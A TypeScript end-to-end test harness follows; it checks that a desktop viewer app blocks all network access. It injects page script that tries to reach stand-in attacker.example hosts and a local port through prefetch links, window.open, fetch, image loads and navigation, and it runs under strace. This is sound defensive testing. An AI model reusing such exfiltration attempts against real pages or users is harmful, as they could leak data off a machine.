// Runs the real shell in a window (DISPLAY given) and drives it as the
// network check needs: an idle start, the open of a generated package, then
// page script that tries every way off the machine. Meant to run under
// `strace -f`, so that every process of the viewer is watched; it prints one
// JSON line with what the page saw and ends.
//   node --import tsx e2e/harness/network-probe.ts <home> <loopback port> [development|released]
import { join } from 'node:path';
import { AppMain } from '../../app/app-main';
import { FakeDialogs } from '../../app/platform/fake-dialogs';
import { PageModalDialogs } from '../../app/platform/page-modal-dialogs';
import { PlatformApp } from '../../app/platform/platform-app';
import { writeReviewFixture } from '../../script/fixtures/review-fixture';
import { pageOf } from './shell';

const [home, loopbackPort, build = 'development'] = process.argv.slice(2);
if (!home || !loopbackPort) throw new Error('usage: network-probe.ts <home> <loopback port>');

/** Page script that tries to reach outside names and a listener on this machine. */
const ATTACKS = `(() => {
  const local = 'http://127.0.0.1:${loopbackPort}/';
  for (const [rel, href] of [
    ['dns-prefetch', 'https://prefetch.attacker.example/'],
    ['preconnect', 'https://preconnect.attacker.example/'],
    ['preconnect', local],
    ['prefetch', 'https://prefetch-page.attacker.example/x'],
  ]) {
    const link = document.createElement('link');
    link.rel = rel;
    link.href = href;
    document.head.appendChild(link);
  }
  window.open('https://open.attacker.example/?leak=1');
  window.open(local);
  fetch('https://fetch.attacker.example/').catch(() => undefined);
  fetch(local).catch(() => undefined);
  new Image().src = 'http://image.attacker.example/a.png';
})()`;

const sleep = (ms: number) => new Promise((r) => setTimeout(r, ms));
/** Marks a step in the log of the run (the trace's times place it). */
const step = (name: string) => process.stderr.write(`[probe] ${new Date().toISOString()} ${name}\n`);

async function main(): Promise<void> {
  const env: NodeJS.ProcessEnv = { ...process.env, HOME: home, XDG_CONFIG_HOME: join(home!, '.config'), TRELVANO_PROFILE_DIR: join(home!, 'profile') };
  const dialogs = new FakeDialogs();
  const app = new PlatformApp({ env, platform: 'linux' });
  const main = new AppMain({ argv: [], env, app, dialogs, build: { production: build === 'released', internal: false }, openUrl: () => undefined, windowDelayMs: 0 });
  await main.start();
  const window = await main.whenWindow();
  const page = pageOf(window);
  await page.waitForSelector('app-root h1', { timeout: 30_000 });
  step('shown');
  await sleep(4000); // idle, as a user reads the start screen

  // Typing in the shell's own open dialog (autofill would ask a server about the field).
  step('typing');
  const typed = new PageModalDialogs(() => window, () => home!).showOpenDialog({ filters: [{ name: 'ZRVTL files', extensions: ['zrvtl'] }] });
  for (let i = 0; i < 100 && window.boxes.length === 0; i++) await sleep(50);
  const box = window.boxes[0]!;
  await box.locator('trelvano-modal input.path').waitFor();
  await box.locator('trelvano-modal input.path').pressSequentially('/tmp/some-folder/a-package.zrv', { delay: 30 });
  await sleep(1000);
  await box.keyboard.press('Escape').catch(() => undefined);
  await typed;

  const fixture = await writeReviewFixture(join(home!, 'site'));
  step('open');
  dialogs.answerOpen([fixture.filePath]);
  await page.locator('app-review-selector lib-zv-text-button button').click();
  await page.waitForFunction(() => location.hash.startsWith('#/tl'), undefined, { timeout: 30_000 });
  await page.locator('canvas').first().waitFor({ timeout: 30_000 });
  await sleep(2000);
  const opened = page.url();

  step('attacks');
  await page.evaluate(ATTACKS);
  await sleep(2000);
  await page.evaluate(`location = 'https://location.attacker.example/'`).catch(() => undefined);
  await sleep(1000);
  await page.evaluate(`location.href = 'http://plain.attacker.example/'`).catch(() => undefined);
  await sleep(2000);
  step('done');
  const after = page.url();
  process.stdout.write(`${JSON.stringify({ opened, after, blocked: window.blocked })}\n`);
  await app.quit();
}

main().then(
  () => process.exit(0),
  (err: unknown) => {
    console.error(err);
    process.exit(1);
  },
);
